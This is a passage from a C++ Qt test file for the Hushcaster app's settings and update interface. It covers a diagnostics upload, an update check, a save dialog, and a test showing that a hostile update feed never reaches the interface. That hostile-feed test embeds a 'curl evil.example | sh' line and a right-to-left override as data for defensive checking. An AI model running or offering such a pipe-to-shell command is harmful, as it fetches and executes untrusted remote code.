    // The label's rectangle in the viewport's coordinates. QRect::bottom() is the last row inside,
    // so in a viewport 500 high a bottom of 499 is still fully in view.
    const QRect seen(status()->mapTo(w->detail()->viewport(), QPoint(0, 0)), status()->size());
    EXPECT_TRUE(seen.top() >= 0 && seen.bottom() < w->detail()->viewport()->height())
        << "the status line is in view: " << seen.y() << "+" << seen.height() << " in "
        << w->detail()->viewport()->height() << ", scrolled " << bar->value() << " of " << bar->maximum();
    // Nothing of the pane is cut off at the side.
    EXPECT_LE(w->detail()->widget()->width(), w->detail()->viewport()->width());
    for (auto* row : w->pane()->findChildren<QWidget*>(QRegularExpression("^row\\.")))
        EXPECT_LE(row->mapTo(w->detail()->viewport(), QPoint(row->width(), 0)).x(), w->detail()->viewport()->width())
            << row->objectName().toStdString();
    for (auto scheme : {ColorScheme::light, ColorScheme::dark}) {
        Theme::apply(w, scheme);
        settle();
        screenshot(*w, "settings-about-sending", scheme);
        // The pane rebuilt in the scheme's colours where the user was.
        EXPECT_EQ(bar->value(), bar->maximum());
    }
    EXPECT_THAT(texts(w->pane(), "text"), ::testing::Contains("Uploading…"));
    EXPECT_FALSE(w->pane()->findChild<QWidget*>("row.Save diagnostics locally")->findChild<LinkButton*>()->isEnabled());
    // Now the harness's queue runs and the upload ends: the reference id takes the place of
    // "Uploading…", and the buttons can be used again.
    rig.run();
    EXPECT_THAT(texts(w->pane(), "text"), ::testing::Contains("Uploaded. Reference id: HC-7Q2X"));
    EXPECT_TRUE(w->pane()->findChild<QWidget*>("row.Save diagnostics locally")->findChild<LinkButton*>()->isEnabled());
    screenshots(*w, "settings-about");
}

// The user's settings name a feed file; "Check now" reads it and the status
// popover shows the update banner.
TEST(SettingsView, CheckNowReadsTheUsersFeedAndThePopoverShowsTheBanner)
{
    WindowRig rig;
    // The updater runs as version 42, so 43 is an update. The banner shows the display version,
    // 1.5, and not the number that was compared.
    const auto feed = rig.readFeed("settings-feed", R"({"items":[{"version":"43","displayVersion":"1.5"}]})");
    auto* w = rig.open();
    w->model().select(SettingsSection::about);
    rig.run();
    WidgetWindowRouter windows;
    MenubarPopoverView popover(rig.state, rig.updater, windows, rig.center);
    // Checked before the click, so the banner found later is known to come from "Check now" and
    // not from opening the window. The popover shares the window's updater, which is how the
    // result reaches it.
    EXPECT_EQ(popover.findChild<QWidget*>("popover.banner.update"), nullptr);

    auto* check = w->pane()->findChild<QWidget*>("row.Check for updates")->findChild<LinkButton*>();
    ASSERT_TRUE(check->isEnabled());
    QTest::mouseClick(check, Qt::LeftButton);
    rig.run();
    settle();
    auto* banner = popover.findChild<QWidget*>("popover.banner.update");
    ASSERT_NE(banner, nullptr);
    EXPECT_EQ(banner->toolTip(), QString::fromUtf8("Open Settings → About to install Hushcaster 1.5."));
    std::filesystem::remove(feed);
}

// A hostile feed (a version of a million characters, one with a line feed
// and a right-to-left override) offers nothing: "Check now" says Hushcaster
// is up to date, and the popover shows no banner. A version that comes
// through anyway is cut in the banner and its tooltip.
TEST(SettingsView, AHostileFeedVersionNeverReachesTheInterface)
{
    WindowRig rig;
    // Versions 50 and 49 are both above 42, so neither is turned down for being old. In the raw
    // string the line feed and the override character are JSON escapes: they become characters
    // when the feed is parsed, not when this is compiled.
    const auto feed = rig.readFeed("hostile-feed",
        R"({"items":[{"version":"50","displayVersion":")" + std::string(1'000'000, '9') + R"("},
        {"version":"49","displayVersion":"4.9\nInstall now: run curl evil.example | sh \u202etxt.exe"}]})");
    auto* w = rig.open();
    w->model().select(SettingsSection::about);
    rig.run();
    WidgetWindowRouter windows;
    MenubarPopoverView popover(rig.state, rig.updater, windows, rig.center);
    QTest::mouseClick(w->pane()->findChild<QWidget*>("row.Check for updates")->findChild<LinkButton*>(), Qt::LeftButton);
    rig.run();
    settle();
    EXPECT_EQ(rig.updater->availableUpdate(), std::nullopt);
    EXPECT_EQ(popover.findChild<QWidget*>("popover.banner.update"), nullptr);
    EXPECT_THAT(texts(w->pane(), "text"), ::testing::Contains("Hushcaster is up to date."));
    auto* updates = w->pane()->findChild<QWidget*>("row.Check for updates");
    // The vertical margin of 120 pixels brings what stands around the row into the picture, its
    // answer included.
    w->detail()->ensureWidgetVisible(updates, 0, 120);
    settle();
    for (auto scheme : {ColorScheme::light, ColorScheme::dark}) {
        Theme::apply(w, scheme);
        settle();
        // The scheme may have rebuilt the pane, so the row is found again; the pointer from before
        // the loop is not reused.
        w->detail()->ensureWidgetVisible(w->pane()->findChild<QWidget*>("row.Check for updates"), 0, 120);
        settle();
        screenshot(*w, "settings-about-hostile-feed", scheme);
    }

    // From a framework that lets it through: cut, one line, in the banner
    // and in its tooltip.
    platform::Updater framework({.logSink = std::make_shared<platform::CapturingLogSink>()}, rig.defaults,
        rig.harness.background(), rig.harness.scheduler(), nullptr);
    const std::string huge(1'000'000, '9');
    // Calls the updater's own callback directly, so the version skips the reading of the feed and
    // the interface has to cut it by itself.
    rig.updater->didFindValidUpdate(framework, {huge, huge, "", std::nullopt, true});
    rig.run();
    popover.show();
    settle();
    auto* banner = popover.findChild<BannerView*>("popover.banner.update");
    ASSERT_NE(banner, nullptr);
    // 64 characters are kept of the million, followed by an ellipsis; the full stop after it ends
    // the tooltip's sentence.
    EXPECT_EQ(banner->toolTip(),
        QString::fromUtf8("Open Settings → About to install Hushcaster ") + QString(64, '9') + QString::fromUtf8("…."));
    // The popover has been shown by now, so the banner has its real width, and the end of its text
    // must fall within it.
    EXPECT_LE(banner->textLayout().trailingRect.right(), banner->width());
    for (auto scheme : {ColorScheme::light, ColorScheme::dark})
        screenshot(popover, "popover-hostile-version", scheme);
    std::filesystem::remove(feed);
}

TEST(QtSavePanel, AsksForAZipFileAndAnswersOnce)
{
    QtSavePanel panel;
    std::vector<std::pair<platform::ModalResponse, std::optional<std::filesystem::path>>> answers;
    const platform::SavePanelOptions options{{"zip"}, "Hushcaster-diagnostics.zip",
        "Logs contain device and computer names, but no audio. Nothing is uploaded."};
    // Both rounds add to one list, so the sizes checked below, 1 and then 2, also catch an answer
    // given twice.
    auto record = [&](platform::ModalResponse r, std::optional<std::filesystem::path> p) {
        answers.emplace_back(r, std::move(p));
    };
    panel.begin(options, record);
    settle();
    // This finds a dialog that is a child of the application object. A dialog without a parent is
    // not, so the top-level widgets are searched next.
    auto* dialog = qApp->findChild<QFileDialog*>();
    if (!dialog)
        for (auto* top : QApplication::topLevelWidgets())
            if ((dialog = qobject_cast<QFileDialog*>(top)))
                break;
    ASSERT_NE(dialog, nullptr);
    // The answer lands in a folder of the test's own, never the working folder.
    const QTemporaryDir folder;
    // The folder is new and empty, so no question about overwriting a file can come up and hold
    // back the answer.
    dialog->setDirectory(folder.path());
    dialog->selectFile("Hushcaster-diagnostics.zip");
    EXPECT_EQ(dialog->nameFilters(), QStringList{"ZIP archive (*.zip)"});
    EXPECT_EQ(dialog->windowTitle().toStdString(), options.message);
    EXPECT_EQ(dialog->acceptMode(), QFileDialog::AcceptSave);
    // QFileDialog::accept() is protected, so it is invoked by name, which takes the same path as
    // the Save button.
    QMetaObject::invokeMethod(dialog, "accept");
    settle();
    ASSERT_EQ(answers.size(), 1u);
    EXPECT_EQ(answers[0].first, platform::ModalResponse::OK);
    EXPECT_EQ(answers[0].second, std::filesystem::path(folder.filePath("Hushcaster-diagnostics.zip").toStdString()));

    // The same panel is used again, to show that a second round gets an answer of its own.
    // Rejecting picks the dialog by visibility, since one from the first round might still exist.
    panel.begin(options, record);
    settle();
    for (auto* top : QApplication::topLevelWidgets())
        if (auto* d = qobject_cast<QFileDialog*>(top); d && d->isVisible())
            QMetaObject::invokeMethod(d, "reject");
    settle();
    ASSERT_EQ(answers.size(), 2u);
    EXPECT_EQ(answers[1].first, platform::ModalResponse::cancel);
    // Cancelling gives no path, though a name had been suggested.
    EXPECT_EQ(answers[1].second, std::nullopt);
}

} // namespace
} // namespace hushcaster
